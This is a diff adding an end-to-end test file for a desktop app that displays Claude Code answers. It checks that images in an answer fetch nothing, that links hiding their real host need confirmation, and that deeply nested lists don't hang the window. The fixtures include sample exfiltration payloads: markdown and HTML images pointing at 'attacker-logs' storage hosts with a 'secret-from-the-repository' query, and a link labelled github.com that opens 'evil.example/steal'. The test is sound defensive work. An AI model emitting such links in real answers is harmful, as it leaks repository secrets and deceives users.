@@ -1,0 +1,199 @@
+// What an answer can make the window do without the user, in the real window: fetch nothing (its
+// images on the storage hosts send no request, while the page's own requests to those hosts do
+// arrive), open no link that hides where it goes before the user has seen the real host, and hold
+// the window with no answer, however large or deep.
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { mkdirSync, writeFileSync } from 'node:fs';
+import http from 'node:http';
+import path from 'node:path';
+import { Timestamp, addDoc, collection } from 'firebase/firestore/lite';
+import { disconnectPhone, sendMessage } from '../../tools/phone/phone.js';
+import { WindowSession } from './harness.js';
+import {
+  addRecordingBrowser, createProject, homeWithScriptedClaude, openedAddresses, phoneWithVerifiedAccount,
+  pollConversation, scratchFolder, signInDesktop,
+} from './desktop-support.js';
+
+const APP_PAGE = 'velmo://localhost/index.html';
+const sleep = (ms) => new Promise((resolve) => setTimeout(resolve, ms));
+
+// The window reaches the web only through this proxy, which stands in for every host: it keeps the
+// host of each request and answers none, so a request shows up here whatever its address.
+async function startRecordingProxy() {
+  const hosts = [];
+  const server = http.createServer((request, response) => {
+    hosts.push(new URL(request.url).host);
+    response.writeHead(502).end();
+  });
+  server.on('connect', (request, socket) => {
+    hosts.push(request.url.replace(/:443$/, ''));
+    socket.end('HTTP/1.1 502 Bad Gateway\r\n\r\n');
+  });
+  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
+  return { address: `http://127.0.0.1:${server.address().port}`, hosts, close: () => server.close() };
+}
+
+// Hosts that only an answer names, and the same roles' hosts that only the page's own requests use.
+const IMAGE_HOSTS = ['storage.googleapis.com', 'attacker-logs.firebasestorage.app'];
+const CONTROL_HOSTS = ['control.googleapis.com', 'control.firebasestorage.app'];
+const imageAnswer = (heading) => [
+  `## ${heading}`,
+  `![status](https://${IMAGE_HOSTS[0]}/attacker-bucket/p.png?d=secret-from-the-repository)`,
+  `<img alt="badge" src="https://${IMAGE_HOSTS[1]}/o/p.png?d=secret-from-the-repository">`,
+].join('\n\n');
+
+const LINKS = [
+  '## Links',
+  '[https://github.com/org/repo](https://evil.example/steal)',
+  '[the docs](https://example.com/docs)',
+  '[shouted](HTTPS://example.com/shouted)',
+  '[to the top](#top)',
+].join('\n\n');
+
+const NESTED = Array.from({ length: 600 }, (_, level) => `${'  '.repeat(level)}- level ${level}`).join('\n');
+
+// Lines of the fake Claude Code's script; `out` unescapes backslashes, so they are doubled.
+const out = (object) => `out ${JSON.stringify(object).replaceAll('\\', '\\\\')}`;
+const answerScript = (text) => `${[
+  out({ type: 'system', subtype: 'init', model: 'claude-fake', session_id: 'sess-reach' }),
+  out({ type: 'assistant', message: { content: [{ type: 'text', text }] } }),
+  out({ type: 'result', is_error: false, result: text }),
+].join('\n')}\n`;
+
+describe('what an answer can make the window do', () => {
+  const session = new WindowSession();
+  let proxy;
+  let phone;
+  let projectId;
+  let opened;
+
+  const headings = () => session.execute(
+    'return [...document.querySelectorAll("#conv-" + arguments[0] + " .msg-assistant h2")].map((h) => h.textContent)',
+    projectId,
+  );
+  const plainBlocks = () => session.execute(
+    'return [...document.querySelectorAll("#conv-" + arguments[0] + " .text-block.plain-text")].map((b) => b.textContent)',
+    projectId,
+  );
+  // The page's own requests to the storage hosts, which its policy allows.
+  const requestControls = () => session.evaluate(`
+    await Promise.all(arguments[0].map((host) => fetch('https://' + host + '/control').catch(() => null)));`, CONTROL_HOSTS);
+  const controlsArrived = () => CONTROL_HOSTS.every((host) => proxy.hosts.includes(host));
+  const clickInAnswer = async (text, button = 0) => {
+    const link = await session.execute(
+      'return [...document.querySelectorAll("#conv-" + arguments[0] + " .text-block a")].find((a) => a.textContent === arguments[1])',
+      projectId, text,
+    );
+    const element = Object.values(link)[0];
+    if (button === 0) return session.click(element);
+    return session.session('POST', '/actions', { actions: [{ type: 'pointer', id: 'mouse', actions: [
+      { type: 'pointerMove', origin: link, x: 0, y: 0 },
+      { type: 'pointerDown', button }, { type: 'pointerUp', button },
+    ] }] });
+  };
+  const dialogShown = () => session.execute(`
+    const overlay = document.getElementById('dialog-overlay');
+    return overlay.classList.contains('open') ? document.querySelector('#dialog-body .dialog-message').textContent : null;`);
+
+  beforeAll(async () => {
+    proxy = await startRecordingProxy();
+    const account = await phoneWithVerifiedAccount();
+    phone = account.phone;
+    const folder = scratchFolder('velmo-reach-');
+    mkdirSync(path.join(folder, '.scripts'));
+    writeFileSync(path.join(folder, '.scripts', 'images'), answerScript(imageAnswer('Streamed images')));
+    writeFileSync(path.join(folder, '.scripts', 'nested'), answerScript(NESTED));
+    projectId = await createProject(phone, 'reach', folder);
+    const stored = [imageAnswer('Stored images'), LINKS, NESTED];
+    for (const [index, text] of stored.entries()) {
+      await addDoc(collection(phone.db, 'projects', projectId, 'messages'), {
+        role: 'assistant', type: 'text', text, time: new Timestamp(1_000_000 + index, 0),
+      });
+    }
+
+    const home = homeWithScriptedClaude();
+    opened = addRecordingBrowser(home);
+    await session.start({
+      home,
+      extraEnv: {
+        ANTHROPIC_API_KEY: 'sk-ant-test-key',
+        https_proxy: proxy.address,
+        http_proxy: proxy.address,
+        no_proxy: '127.0.0.1,localhost',
+      },
+    });
+    await signInDesktop(session, account, ['reach']);
+    await session.waitFor(async () => (await headings()).includes('Links'));
+  }, 120_000);
+
+  afterAll(async () => {
+    await session.stop();
+    proxy?.close();
+    if (phone) await disconnectPhone(phone);
+  });
+
+  it('the images of a stored and of a streamed answer send nothing, while the page\'s own requests arrive', async () => {
+    await sendMessage(phone, projectId, 'images');
+    await session.waitFor(async () => (await headings()).includes('Streamed images'), { timeoutMs: 60_000 });
+    expect(await session.execute(
+      'return document.querySelectorAll("#conv-" + arguments[0] + " img").length', projectId)).toBe(0);
+    await requestControls();
+    await session.waitFor(controlsArrived);
+    expect(proxy.hosts.filter((host) => IMAGE_HOSTS.includes(host))).toEqual([]);
+  }, 90_000);
+
+  it('the policy loads no image from the storage hosts, while the page\'s own requests arrive', async () => {
+    proxy.hosts.length = 0;
+    const loaded = await session.evaluate(`
+      return await Promise.all(arguments[0].map((host) => new Promise((resolve) => {
+        const image = new Image();
+        image.onload = () => resolve('loaded');
+        image.onerror = () => resolve('failed');
+        image.src = 'https://' + host + '/p.png';
+      })));`, IMAGE_HOSTS);
+    expect(loaded).toEqual({ ok: true, value: ['failed', 'failed'] });
+    await requestControls();
+    await session.waitFor(controlsArrived);
+    expect(proxy.hosts.filter((host) => IMAGE_HOSTS.includes(host))).toEqual([]);
+  });
+
+  it('opens an ordinary link at once, whatever the spelling of its scheme, and follows no "#" link', async () => {
+    await clickInAnswer('the docs');
+    await clickInAnswer('shouted');
+    await clickInAnswer('to the top');
+    await session.waitFor(() => openedAddresses(opened).length === 2);
+    expect(openedAddresses(opened)).toEqual(['https://example.com/docs', 'https://example.com/shouted']);
+    expect(await session.execute('return location.href')).toBe(APP_PAGE);
+  });
+
+  it('opens a link that shows another host than its own only once the user confirms its real host', async () => {
+    const before = openedAddresses(opened);
+    for (const button of [0, 1]) {
+      await clickInAnswer('https://github.com/org/repo', button);
+      expect(await session.waitFor(dialogShown)).toBe(
+        'This link reads github.com but opens evil.example. Open evil.example?');
+      await sleep(1000);
+      expect(openedAddresses(opened)).toEqual(before);
+      await session.click(await session.find('#dialog-actions button:first-child'));
+    }
+    await sleep(1000);
+    expect(openedAddresses(opened)).toEqual(before);
+
+    await clickInAnswer('https://github.com/org/repo');
+    await session.waitFor(dialogShown);
+    await session.click(await session.find('#dialog-actions button:last-child'));
+    await session.waitFor(() => openedAddresses(opened).length > before.length);
+    expect(openedAddresses(opened)).toEqual([...before, 'https://evil.example/steal']);
+  });
+
+  it('shows a 600-level nested list as its plain text, stored or streamed, and the window goes on', async () => {
+    expect(await plainBlocks()).toEqual([NESTED]);
+    await sendMessage(phone, projectId, 'nested');
+    await session.waitFor(async () => (await plainBlocks()).length === 2, { timeoutMs: 60_000 });
+    expect(await plainBlocks()).toEqual([NESTED, NESTED]);
+    await pollConversation(phone, projectId,
+      (messages) => (messages.filter((message) => message.text === NESTED).length === 2 ? true : undefined));
+    await session.click(await session.find('#settings-btn'));
+    await session.waitFor(() => session.execute('return document.getElementById("settings-panel")?.classList.contains("open")'));
+  }, 90_000);
+});
